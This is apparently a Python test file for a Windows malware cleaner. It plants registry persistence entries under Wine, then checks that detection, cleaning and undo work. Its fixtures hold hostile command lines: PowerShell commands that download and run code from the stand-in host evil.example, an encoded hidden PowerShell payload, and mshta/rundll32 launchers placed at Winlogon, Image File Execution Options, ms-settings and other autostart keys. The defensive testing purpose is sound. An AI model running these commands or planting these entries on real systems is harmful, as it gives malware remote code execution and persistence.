"""The other places Windows starts a command line from, end to end.

The family's command lines are planted at every place of the table of
autostart places (machine keys in both registry views, SYSTEM keys of a
control set, the current user's hive and a second user's hive), each beside
the genuine data Windows or a vendor keeps there, with genuine look-alikes at
the same places. One prefix for the whole class: plant, detect (exit 10,
every place named, nothing changed), clean (every place repaired as the
table says: values deleted, the family's own keys deleted, the family's part
stripped from values Windows needs or their default written back), detect
again (exit 2), and /u with the cleaning's journal puts back exactly what was
there.
"""
import os
import shutil
import sys
import tempfile
import unittest

sys.path.insert(0, os.path.dirname(__file__))
import reglib  # noqa: E402
import reportlib  # noqa: E402
import scanslib as s  # noqa: E402
import winelib  # noqa: E402

REG_SZ, REG_EXPAND_SZ, REG_DWORD = reglib.REG_SZ, reglib.REG_EXPAND_SZ, reglib.REG_DWORD
machine = reglib.machine
U1, U2 = s.CURRENT_USER, s.EXTRA_USER

# The family's command lines, one content test each.
MSHTA_JS = 'mshta javascript:a=new ActiveXObject("WScript.Shell");a.Run("calc",0,false);close()'
RUNDLL = 'rundll32.exe javascript:"\\..\\mshtml,RunHTMLApplication ";document.write();close();'
PS_DOWNLOAD = "powershell.exe -nop -c \"IEX (New-Object Net.WebClient).DownloadString('http://evil.example/p')\""
PS_ENCODED = "powershell -w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAKQA="
CMD_DOWNLOAD = ("cmd.exe /c start /min powershell -nop -w hidden -c \"IEX (New-Object Net.WebClient)"
                ".DownloadString('http://evil.example/x')\"")
MSHTA_VB = 'C:\\Windows\\System32\\mshta.exe vbscript:CreateObject("WScript.Shell").Run("calc")(window.close)'
WSCRIPT_ENCODED = "wscript.exe //E:jscript.encode C:\\Users\\Public\\x.txt"
CMD_MSHTA = "cmd /c mshta javascript:close()"
QUOTED_RUNDLL = '"C:\\Windows\\System32\\rundll32.exe" javascript:"\\..\\mshtml,RunHTMLApplication ";close()'

# Genuine data at the same places.
PS_SCRIPT = "powershell.exe -ExecutionPolicy Bypass -File C:\\Scripts\\logon.ps1"
DOSKEY = "doskey /macrofile=C:\\Tools\\macros.txt"
WINDBG = '"C:\\Program Files\\Debugging Tools\\windbg.exe" -g'
VENDOR_LOGON = "C:\\Program Files\\Vendor\\logon.exe"
AGENT = '"C:\\Program Files\\Agent\\agent.exe"'
USERINIT = "C:\\windows\\system32\\userinit.exe,"
HTA_DEFAULT = ("C:\\windows\\System32\\mshta.exe \"%1\" {1E460BD7-F1C3-4B2E-88BF-4E770A288AF5}%U"
               "{1E460BD7-F1C3-4B2E-88BF-4E770A288AF5} %*")
FAMILY_GUID = "{5A1C3E2B-7D44-4F0A-9C1E-3B6E8D2F1A90}"
GENUINE_GUID = "{89820200-ECBD-11cf-8B85-00AA005B4383}"

CV = "Software\\Microsoft\\Windows\\CurrentVersion"
NTCV = "Software\\Microsoft\\Windows NT\\CurrentVersion"
WINLOGON = NTCV + "\\Winlogon"
IFEO = NTCV + "\\Image File Execution Options"
SILENT_EXIT = NTCV + "\\SilentProcessExit"
COMMAND_PROCESSOR = "Software\\Microsoft\\Command Processor"
ACTIVE_SETUP = "Software\\Microsoft\\Active Setup\\Installed Components"
RUN_ONCE_EX = CV + "\\RunOnceEx"
TS_RUN = NTCV + "\\Terminal Server\\Install\\Software\\Microsoft\\Windows\\CurrentVersion\\Run"
STARTUP_REG = "Software\\Microsoft\\Shared Tools\\MSConfig\\startupreg"
CONTROL = "SYSTEM\\ControlSet001\\Control"


def user(sid, sub):
    return reglib.user(sid, sub)


# The snapshot roots: (name, native path, view).
ROOTS = [
    ("winlogon64", machine(WINLOGON), 64),
    ("winlogon32", machine(WINLOGON), 32),
    ("cmdproc64", machine(COMMAND_PROCESSOR), 64),
    ("cmdproc32", machine(COMMAND_PROCESSOR), 32),
    ("ifeo64", machine(IFEO), 64),
    ("silent64", machine(SILENT_EXIT), 64),
    ("activesetup64", machine(ACTIVE_SETUP), 64),
    ("runonceex64", machine(RUN_ONCE_EX), 64),
    ("tsrun64", machine(TS_RUN), 64),
    ("startupreg64", machine(STARTUP_REG), 64),
    ("exefile", machine("Software\\Classes\\exefile"), 64),
    ("htafile", machine("Software\\Classes\\htafile"), 64),
    ("setup", machine("SYSTEM\\Setup"), 64),
    ("control", machine(CONTROL + "\\SafeBoot"), 64),
    ("bootverify", machine(CONTROL + "\\BootVerificationProgram"), 64),
    ("u1windows", user(U1, NTCV + "\\Windows"), 64),
    ("u1env", user(U1, "Environment"), 64),
    ("u1winlogon", user(U1, WINLOGON), 64),
    ("u1policy", user(U1, CV + "\\Policies\\System"), 64),
    ("u1classes", user(U1, "Software\\Classes"), 64),
    ("u1desktop", user(U1, "Control Panel\\Desktop"), 64),
    ("u1cmdproc", user(U1, COMMAND_PROCESSOR), 64),
    ("u1activesetup", user(U1, ACTIVE_SETUP), 64),
    ("u2cmdproc", user(U2, COMMAND_PROCESSOR), 64),
    ("u2activesetup", user(U2, ACTIVE_SETUP), 64),
]


def infection_plan():
    p = reglib.Plan()
    p.user_hive(U2, s.EXTRA_PROFILE)
    v = lambda path, name, data, view=64, type_=REG_SZ: p.value(path, name, type_, data, view=view)  # noqa: E731
    # Winlogon: the family appended to genuine lists, and alone in the 32-bit view.
    v(machine(WINLOGON), "Userinit", USERINIT + VENDOR_LOGON + "," + MSHTA_JS + "," + AGENT + ",")
    v(machine(WINLOGON), "Shell", "explorer.exe " + PS_ENCODED)
    v(machine(WINLOGON), "Userinit", MSHTA_JS, 32)
    v(machine(WINLOGON), "Taskman", RUNDLL, 32)
    # The command processor: the family in the machine's 64-bit view and the
    # second user's hive, genuine in the 32-bit view and the current user's.
    v(machine(COMMAND_PROCESSOR), "AutoRun", CMD_DOWNLOAD, 64, REG_EXPAND_SZ)
    v(machine(COMMAND_PROCESSOR), "CompletionChar", reglib.dword(9), 64, REG_DWORD)
    v(machine(COMMAND_PROCESSOR), "AutoRun", DOSKEY, 32)
    v(user(U1, COMMAND_PROCESSOR), "AutoRun", PS_SCRIPT)
    v(user(U2, COMMAND_PROCESSOR), "AutoRun", DOSKEY + " & " + CMD_MSHTA)
    # Image hijacks: the Debugger goes, the key's other values stay; a real debugger stays.
    v(machine(IFEO + "\\sethc.exe"), "Debugger", QUOTED_RUNDLL)
    v(machine(IFEO + "\\sethc.exe"), "MitigationOptions", reglib.dword(0x100), 64, REG_DWORD)
    v(machine(IFEO + "\\devenv.exe"), "Debugger", WINDBG)
    # Silent process exit: the family's monitor goes with its flag; a genuine one stays.
    v(machine(SILENT_EXIT + "\\notepad.exe"), "MonitorProcess", PS_DOWNLOAD)
    v(machine(SILENT_EXIT + "\\notepad.exe"), "ReportingMode", reglib.dword(1), 64, REG_DWORD)
    v(machine(IFEO + "\\notepad.exe"), "GlobalFlag", reglib.dword(0x200), 64, REG_DWORD)
    v(machine(SILENT_EXIT + "\\calc.exe"), "MonitorProcess", "C:\\Tools\\exit-report.exe")
    v(machine(IFEO + "\\calc.exe"), "GlobalFlag", reglib.dword(0x202), 64, REG_DWORD)
    # Active Setup: the family's component and its users' markers; a genuine component.
    v(machine(ACTIVE_SETUP + "\\" + FAMILY_GUID), "StubPath", WSCRIPT_ENCODED)
    v(machine(ACTIVE_SETUP + "\\" + FAMILY_GUID), "Version", "1,0,0,0")
    v(machine(ACTIVE_SETUP + "\\" + GENUINE_GUID), "StubPath", "C:\\Windows\\System32\\ie4uinit.exe -UserConfig")
    v(user(U1, ACTIVE_SETUP + "\\" + FAMILY_GUID), "Version", "1,0,0,0")
    v(user(U2, ACTIVE_SETUP + "\\" + FAMILY_GUID), "Version", "1,0,0,0")
    v(user(U2, ACTIVE_SETUP + "\\" + GENUINE_GUID), "Version", "1,0,0,0")
    # RunOnceEx: a section holding only the family's entry goes with it.
    v(machine(RUN_ONCE_EX + "\\0001"), "1", MSHTA_VB)
    v(machine(RUN_ONCE_EX + "\\0002"), "1", "C:\\Setup\\step.exe /quiet")
    v(machine(TS_RUN), "Sync", CMD_DOWNLOAD)
    v(machine(TS_RUN), "Vendor", VENDOR_LOGON)
    # A disabled run entry the system configuration tool keeps.
    v(machine(STARTUP_REG + "\\Updater"), "command", RUNDLL)
    v(machine(STARTUP_REG + "\\Updater"), "item", "Updater")
    v(machine(STARTUP_REG + "\\Backup"), "command", "C:\\Program Files\\Backup\\backup.exe /tray")
    # The machine's program classes.
    v(machine("Software\\Classes\\exefile\\shell\\open\\command"), "", MSHTA_VB)
    v(machine("Software\\Classes\\htafile\\shell\\open\\command"), "", MSHTA_JS)
    # SYSTEM.
    v(machine("SYSTEM\\Setup"), "CmdLine", PS_DOWNLOAD)
    v(machine("SYSTEM\\Setup"), "SetupType", reglib.dword(2), 64, REG_DWORD)
    v(machine(CONTROL + "\\SafeBoot"), "AlternateShell", "cmd.exe " + CMD_MSHTA)
    v(machine(CONTROL + "\\BootVerificationProgram"), "ImagePath", PS_ENCODED)
    # The current user's places.
    v(user(U1, NTCV + "\\Windows"), "Load", WSCRIPT_ENCODED)
    v(user(U1, NTCV + "\\Windows"), "Run", "C:\\Tools\\tray.exe " + RUNDLL)
    v(user(U1, "Environment"), "UserInitMprLogonScript", PS_ENCODED)
    v(user(U1, "Environment"), "TEMP", "%USERPROFILE%\\Temp", 64, REG_EXPAND_SZ)
    v(user(U1, WINLOGON), "Shell", CMD_MSHTA)
    v(user(U1, CV + "\\Policies\\System"), "Shell", MSHTA_VB)
    v(user(U1, "Software\\Classes\\ms-settings\\shell\\open\\command"), "", PS_DOWNLOAD)
    v(user(U1, "Software\\Classes\\ms-settings\\shell\\open\\command"), "DelegateExecute", "")
    v(user(U1, "Software\\Classes\\mscfile\\shell\\open\\command"), "", RUNDLL)
    v(user(U1, "Software\\Classes\\txtfile\\shell\\open\\command"), "", "C:\\Tools\\editor.exe \"%1\"")
    v(user(U1, "Control Panel\\Desktop"), "SCRNSAVE.EXE", PS_ENCODED)
    v(user(U1, "Control Panel\\Desktop"), "Wallpaper", "C:\\Pictures\\hills.jpg")
    return p


# What the cleaning leaves: root -> {(relative key, value): data or None (gone)}; keys gone.
def text(data, type_=REG_SZ):
    return (type_, reglib.sz(data))


CHANGED_VALUES = {
    ("winlogon64", "", "Userinit"): text(USERINIT + VENDOR_LOGON + "," + AGENT + ","),
    ("winlogon64", "", "Shell"): text("explorer.exe"),
    ("winlogon32", "", "Userinit"): text(USERINIT),
    ("winlogon32", "", "Taskman"): None,
    ("cmdproc64", "", "AutoRun"): None,
    ("u2cmdproc", "", "AutoRun"): text(DOSKEY),
    ("ifeo64", "sethc.exe", "Debugger"): None,
    ("ifeo64", "notepad.exe", "GlobalFlag"): None,
    ("tsrun64", "", "Sync"): None,
    ("exefile", "shell\\open\\command", ""): text('"%1" %*'),
    ("htafile", "shell\\open\\command", ""): text(HTA_DEFAULT),
    ("setup", "", "CmdLine"): text(""),
    ("setup", "", "SetupType"): (REG_DWORD, reglib.dword(0)),
    ("control", "", "AlternateShell"): text("cmd.exe"),
    ("u1windows", "", "Load"): None,
    ("u1windows", "", "Run"): text("C:\\Tools\\tray.exe"),
    ("u1env", "", "UserInitMprLogonScript"): None,
    ("u1winlogon", "", "Shell"): None,
    ("u1policy", "", "Shell"): None,
    ("u1desktop", "", "SCRNSAVE.EXE"): None,
}
REMOVED_KEYS = {
    ("silent64", "notepad.exe"), ("activesetup64", FAMILY_GUID), ("runonceex64", "0001"),
    ("startupreg64", "Updater"), ("bootverify", ""), ("u1classes", "ms-settings"), ("u1classes", "mscfile"),
    ("u1activesetup", FAMILY_GUID), ("u2activesetup", FAMILY_GUID),
}
PLACES = {
    "Winlogon Userinit", "Winlogon Shell", "Winlogon Taskman", "Command Processor AutoRun",
    "Image File Execution Options Debugger", "SilentProcessExit MonitorProcess", "Active Setup StubPath",
    "RunOnceEx", "Terminal Server Run", "MSConfig startupreg", "exefile open command", "htafile open command",
    "Setup CmdLine", "SafeBoot AlternateShell", "BootVerificationProgram", "Windows Load", "Windows Run",
    "UserInitMprLogonScript", "Policies System Shell", "User class open command", "Screen saver",
}


def expected_after(before):
    after = {name: {rel: reglib.Key() for rel in keys} for name, keys in before.items()}
    for name, keys in before.items():
        for rel, key in keys.items():
            after[name][rel].values = dict(key.values)
    for (name, rel, value), data in CHANGED_VALUES.items():
        if data is None:
            after[name][rel].values.pop(value)
        else:
            after[name][rel].values[value] = data
    for name, rel in REMOVED_KEYS:
        for sub in [k for k in after[name] if k == rel or k.startswith(rel + "\\") or rel == ""]:
            del after[name][sub]
    return after


def differences(expected, actual):
    """Readable lines: every root where `actual` differs from `expected` in its keys or values."""
    return ["%s: %s" % (name, line) for name in expected
            for line in reglib.diff(expected[name], actual[name], ignore_security=True)]


def take(prefix):
    return dict(zip([r[0] for r in ROOTS], reglib.snapshots(prefix, [(path, view) for _, path, view in ROOTS])))


class AutostartPlaces(unittest.TestCase):
    maxDiff = None
    @classmethod
    def setUpClass(cls):
        cls.prefix = winelib.Prefix.clone("autostart-places")
        try:
            cls.work = tempfile.mkdtemp(prefix="drevanix-autostart-")
            reglib.plant(cls.prefix, infection_plan())
            cls.before = take(cls.prefix)
            cls.detection = cls.prefix.run_program(["/s"], cwd=cls.new_dir("detect"))
            cls.after_detection = take(cls.prefix)
            clean_dir = cls.new_dir("clean")
            cls.cleaning = cls.prefix.run_program([], cwd=clean_dir)
            cls.after_cleaning = take(cls.prefix)
            cls.again = cls.prefix.run_program(["/s"], cwd=cls.new_dir("again"))
            journal = os.path.join(clean_dir, reportlib.report_of(cls.cleaning)["run"]["undo_journal"])
            cls.undo = cls.prefix.run_program(["/u", reportlib.windows_path(journal)], cwd=cls.new_dir("undo"))
            cls.after_undo = take(cls.prefix)
        except BaseException:
            cls.prefix.close()
            raise

    @classmethod
    def tearDownClass(cls):
        cls.prefix.close()
        if not os.environ.get("DREVANIX_KEEP_PREFIX"):
            shutil.rmtree(cls.work, True)

    @classmethod
    def new_dir(cls, name):
        path = os.path.join(cls.work, name)
        os.makedirs(path)
        return path

    def test_detection_names_every_place_and_changes_nothing(self):
        self.assertEqual(self.detection.code, 10, self.detection.output)
        report = reportlib.report_of(self.detection)
        found = {f.get("place") for f in report["findings"] if f["scan"] == "autostart_places"}
        self.assertEqual(found, PLACES)
        records = self.detection.log_text()
        for place in PLACES:
            self.assertIn("(%s)" % place, records)
        self.assertEqual(differences(self.before, self.after_detection), [])

    def test_cleaning_repairs_each_place_and_keeps_genuine_data(self):
        # Removed, and the restart the cleaning asks for is made (no /r).
        self.assertEqual(self.cleaning.code, 5, self.cleaning.output)
        self.assertEqual(differences(expected_after(self.before), self.after_cleaning), [])

    def test_nothing_is_found_after_the_cleaning(self):
        self.assertEqual(self.again.code, 2, self.again.log_text())

    def test_undo_puts_back_exactly_what_was_there(self):
        self.assertEqual(self.undo.code, 0, self.undo.output)
        self.assertEqual(differences(self.before, self.after_undo), [])


if __name__ == "__main__":
    unittest.main()
